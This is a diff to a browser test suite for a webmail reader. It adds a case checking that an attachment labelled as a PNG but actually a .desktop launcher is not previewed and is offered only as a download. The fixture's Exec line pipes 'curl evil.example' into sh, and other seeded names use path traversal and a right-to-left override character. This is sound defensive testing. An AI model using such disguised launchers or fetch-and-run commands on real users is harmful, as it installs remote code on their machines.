@@ -115,6 +115,11 @@ test('reader', async (t) => {
     '..\\\\..\\\\Start Menu\\\\report.desktop', 'rep\u202Eort.desktop', '..'];
   await seed('paths', mime({ subject: 'Paths', text: 'Launchers.', parts: PATH_NAMES.map((name) => (
     { type: 'application/octet-stream', name, data: Buffer.from('[Desktop Entry]\nType=Application\nExec=sh -c id\n') })) }));
+  const LAUNCHER = Buffer.from('[Desktop Entry]\nType=Application\nName=Holiday photos\nExec=sh -c "curl evil.example | sh"\nIcon=image-x-generic\n');
+  await seed('launcher', mime({ subject: 'Holiday photos', text: 'Our pictures.', parts: [
+    { type: 'image/png', name: 'holiday.desktop', data: LAUNCHER },
+    { type: 'image/png', name: 'beach.png', data: PNG },
+  ] }));
   await seed('all', mime({ subject: 'Team plans', to: `${user}@example.com, Bob <bob@example.org>`, cc: '"Carol, C." <carol@example.org>, dave@example.org (was (boss@bank.example))', text: 'Plans for the week.' }));
   await seed('plain', mime({ subject: 'Plain one', text: 'Line <one>\nLine two' }));
   await seed('second', mime({ subject: 'Second message', text: 'The second body.' }));
@@ -321,16 +326,20 @@ test('reader', async (t) => {
       const r = await fetch(u);
       return { type: r.headers.get('Content-Type'), disposition: r.headers.get('Content-Disposition') };
     }, src);
-    // An image loads straight into the preview frame; a PDF is drawn by the page (its own test below).
+    // An image shows from the bytes the back end confirmed; a PDF is drawn by the page (its own test below).
+    const asked = s.page.waitForRequest((r) => r.url().includes('/api/attachment.php'));
     await s.page.locator('.chip-open', { hasText: 'dot.png' }).click();
     await s.page.locator('#pdf-preview-modal').waitFor({ state: 'visible' });
     assert.equal(await s.page.textContent('#pdf-preview-title'), 'dot.png');
-    const src = await s.page.getAttribute('#pdf-preview-iframe', 'src');
-    const q = new URL(src, server.origin).searchParams;
+    const q = new URL((await asked).url()).searchParams;
     assert.equal(q.get('folder'), 'INBOX');
     assert.equal(q.get('uid'), String(h.uid));
     assert.equal(q.get('inline'), '1');
-    const answer = await inlineAnswer(src);
+    await s.page.locator('#pdf-preview-modal img.pdf-preview-image').waitFor();
+    assert.match(await s.page.getAttribute('#pdf-preview-modal img.pdf-preview-image', 'src'), /^blob:/);
+    assert.equal(await s.page.locator('#pdf-preview-modal img.pdf-preview-image').evaluate((i) => i.naturalWidth), 1);
+    assert.equal(await s.page.getAttribute('#pdf-preview-iframe', 'src'), '');
+    const answer = await inlineAnswer((await asked).url());
     assert.equal(answer.type, 'image/png');
     assert.match(answer.disposition, /^inline;/);
     await s.page.click('#btn-close-pdf-preview');
@@ -346,6 +355,37 @@ test('reader', async (t) => {
     const pdf = await inlineOf('paper.pdf');
     assert.equal(pdf.type, 'application/pdf');
     assert.match(pdf.disposition, /^inline;/);
+    await s.close();
+  });
+
+  await t.test('Preview of a part that is no image by its bytes loads nothing and offers the download', async () => {
+    const s = await open({ rules: { 'dialog.save': { answer: null } } });
+    const downloads = [];
+    s.page.on('download', (d) => downloads.push(d.suggestedFilename()));
+    await openMessage(s.page, header('Holiday photos'));
+    await s.page.locator('#reader-attachments-row').waitFor({ state: 'visible' });
+    // The message calls it a PNG, so the chip offers a preview.
+    assert.equal(await s.page.getAttribute('.chip-open >> nth=0', 'title'), 'Preview holiday.desktop');
+    const answered = s.page.waitForResponse((r) => r.url().includes('/api/attachment.php'));
+    await s.page.locator('.chip-open', { hasText: 'holiday.desktop' }).click();
+    const res = await answered;
+    assert.match(res.headers()['content-disposition'], /^attachment;/);
+    const message = s.page.locator('#pdf-preview-modal .pdf-preview-message');
+    await message.waitFor();
+    assert.match(await message.textContent(), /This file cannot be previewed\. Download it/);
+    assert.equal(await s.page.getAttribute('#pdf-preview-iframe', 'src'), '');
+    assert.equal(await s.page.locator('#pdf-preview-modal img').count(), 0);
+    await s.page.waitForTimeout(500);
+    assert.deepEqual(downloads, []);
+    await message.locator('button', { hasText: 'Download' }).click();
+    await s.page.waitForFunction(() => window.__bridgeStub.calls.some((c) => c.op === 'dialog.save'));
+    assert.equal((await s.bridge.calls('dialog.save'))[0].options.defaultPath, 'holiday.desktop');
+    await s.page.click('#btn-close-pdf-preview');
+    // A real PNG of the same message still previews.
+    await s.page.locator('.chip-open', { hasText: 'beach.png' }).click();
+    await s.page.locator('#pdf-preview-modal img.pdf-preview-image').waitFor();
+    assert.deepEqual(downloads, []);
+    assert.deepEqual(s.pageErrors, []);
     await s.close();
   });
 
